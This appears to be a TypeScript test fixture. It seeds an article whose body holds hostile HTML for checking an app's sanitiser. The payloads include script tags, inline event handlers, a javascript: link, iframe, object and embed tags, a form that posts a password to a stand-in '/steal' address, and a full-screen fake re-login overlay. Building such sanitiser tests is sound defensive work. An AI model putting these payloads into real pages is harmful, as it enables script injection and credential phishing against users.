// The seeded article whose body carries hostile markup. Kept free of imports, so that the client's sanitiser tests
// can take the very same body.

/** Stands for the static host's picture root inside stored article bodies; replaced when an article is answered. */
export const STATIC_ROOT_TOKEN = '{{static}}'

const p = (text: string) => `<p>${text}</p>`

/** The article whose body carries markup that must never run in the app. */
export const HOSTILE_ARTICLE_ID = 3

/**
 * Every trick of the body aims at a visible effect (a dialog, a global flag, a request to an outside address),
 * so that a test sees it when the sanitiser lets one through. 198.51.100.7 is a documentation address.
 */
export const HOSTILE_BODY = [
  p('近期有不法分子冒充平台客服，以“账户异常”“费率补贴”为由索要验证码。请牢记：官方客服不会向您索要密码和验证码。'),
  `<script>window.__schoolPwned = 'script'; alert('script')</script>`,
  `<script src="http://198.51.100.7/evil.js"></script>`,
  `<p><img src="${STATIC_ROOT_TOKEN}school/cover_5.png" alt="安全提示" onload="window.__schoolPwned = 'onload'; alert('onload')"></p>`,
  `<p><a href="javascript:window.__schoolPwned = 'link'; alert('link')">点击领取费率补贴</a></p>`,
  `<iframe src="http://198.51.100.7/phish.html" width="300" height="200"></iframe>`,
  `<svg width="10" height="10"><script>alert('svg')</script><rect width="10" height="10" onmouseover="alert('svg')"/></svg>`,
  `<object data="http://198.51.100.7/x.swf"></object><embed src="http://198.51.100.7/x.swf">`,
  `<form action="http://198.51.100.7/steal" method="post"><input name="pwd" placeholder="请输入登录密码"><button>提交</button></form>`,
  `<p onclick="alert('click')" style="color: #E0533D">遇到可疑信息，请立即联系在线客服核实。</p>`,
  // A page-wide cover over the app's own bar, by inline style and by the app's own class names.
  `<a href="https://pexlo-relogin.example/login" style="position:fixed;inset:0;z-index:2147483647;background:#fff">登录已过期，请点击重新登录</a>`,
  `<div class="van-overlay" id="app" style="display:block;z-index:2147483647">服务升级中</div>`,
  `<p><a href="https://pexlo.example/safety">了解更多账户安全知识</a></p>`,
].join('\n')
